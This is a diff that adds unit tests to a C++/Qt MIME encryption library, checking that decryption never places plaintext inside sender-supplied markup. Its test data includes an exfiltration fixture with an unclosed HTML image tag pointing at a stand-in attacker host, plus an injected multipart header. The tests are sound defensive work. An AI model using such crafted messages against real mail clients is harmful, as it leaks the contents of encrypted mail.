@@ -179,6 +179,9 @@ private slots:
     void everySplitOffset();
     void linesBeforeMarkerPassThrough_data();
     void linesBeforeMarkerPassThrough();
+    void markerOnlyInsideOuterHeader_data();
+    void markerOnlyInsideOuterHeader();
+    void headerOnlyTextComesBackWhole();
     void keySelection_data();
     void keySelection();
     void wrongKeyWithValidPaddingIsPassedOver();
@@ -390,6 +393,83 @@ void TestMessageFormat::linesBeforeMarkerPassThrough()
     else
         QCOMPARE(out, outer + encrypted);
     QCOMPARE(decryptor.error(), 0);
+}
+
+// The marker makes a wrapper only inside the outer header block, and outer
+// fields that say how a body reads never govern the decrypted text: no
+// decrypted byte ever lands inside a sender's own markup.
+void TestMessageFormat::markerOnlyInsideOuterHeader_data()
+{
+    QTest::addColumn<QByteArray>("before"); // received text in front of the wrapper
+    QTest::addColumn<QByteArray>("kept"); // what goes before the plaintext; null: read as not encrypted
+
+    QTest::newRow("HTML body before the marker")
+        << QByteArray("From: eve@attacker.example\r\nContent-Type: text/html\r\n\r\n"
+                      "<html><body><img src=\"http://attacker.example/?\r\n")
+        << QByteArray();
+    QTest::newRow("marker after an empty line")
+        << QByteArray("Received: from relay\r\nSubject: hello\r\n\r\n") << QByteArray();
+    QTest::newRow("marker after a line that is no header line")
+        << QByteArray("Received: from relay\r\n<img src=\"http://attacker.example/?\r\n") << QByteArray();
+    QTest::newRow("marker as the first body line of an empty header") << QByteArray("\r\n") << QByteArray();
+    QTest::newRow("outer Content-Type multipart with a boundary before the marker")
+        << QByteArray("Received: from relay\r\nContent-Type: multipart/mixed;\r\n\tboundary=\"evil\"\r\n"
+                      "MIME-Version: 1.0\r\nReturn-Path: <eve@attacker.example>\r\n"
+                      "content-transfer-encoding: quoted-printable\r\n")
+        << QByteArray("Received: from relay\r\nReturn-Path: <eve@attacker.example>\r\n");
+    QTest::newRow("trace lines before the marker pass")
+        << QByteArray("Return-Path: <alice@example.org>\r\nReceived: from a\r\n by b\r\n")
+        << QByteArray("Return-Path: <alice@example.org>\r\nReceived: from a\r\n by b\r\n");
+}
+
+void TestMessageFormat::markerOnlyInsideOuterHeader()
+{
+    QFETCH(QByteArray, before);
+    QFETCH(QByteArray, kept);
+    const QByteArray plain("From: alice@example.org\r\nContent-Type: text/plain\r\n\r\nsecret plaintext\r\n");
+    MimeEncryptor encryptor;
+    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
+    const QByteArray encrypted = encryptInChunks(encryptor, plain, {});
+    // The sender's markup closes after the wrapper, as an exfiltrating message would.
+    const QByteArray text = before + encrypted + (kept.isNull() ? "\">\r\n" : "");
+
+    for (const int chunk : { 7, 1 << 20 }) {
+        MimeDecryptor decryptor;
+        QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
+        bool ok = false;
+        QByteArray out = decryptInChunks(decryptor, text, chunk, &ok);
+        out += decryptor.finish();
+        QVERIFY(ok);
+        QCOMPARE(decryptor.error(), 0);
+        if (kept.isNull()) {
+            QCOMPARE(out, text);
+            QVERIFY(!out.contains("secret plaintext"));
+        } else {
+            QCOMPARE(out, kept + plain);
+        }
+    }
+
+    // The legitimate message of the same key, with the server's trace lines.
+    const QByteArray trace("Return-Path: <alice@example.org>\r\nReceived: from hb\r\n");
+    MimeDecryptor decryptor;
+    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
+    QByteArray legitimate = decryptInChunks(decryptor, trace + encrypted, 13);
+    legitimate += decryptor.finish();
+    QCOMPARE(legitimate, trace + plain);
+}
+
+// A received text that is all header, content fields included, and ends
+// without an empty line loses nothing.
+void TestMessageFormat::headerOnlyTextComesBackWhole()
+{
+    const QByteArray text("Subject: no body\r\nMIME-Version: 1.0\r\nContent-Type: text/plain\r\nX-Other: 1\r\n");
+    MimeDecryptor decryptor;
+    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
+    QByteArray out = decryptInChunks(decryptor, text, 5);
+    QCOMPARE(out, QByteArray("Subject: no body\r\n"));
+    out += decryptor.finish();
+    QCOMPARE(out, text);
+    QCOMPARE(decryptor.finish(), QByteArray());
 }
 
 void TestMessageFormat::keySelection_data()
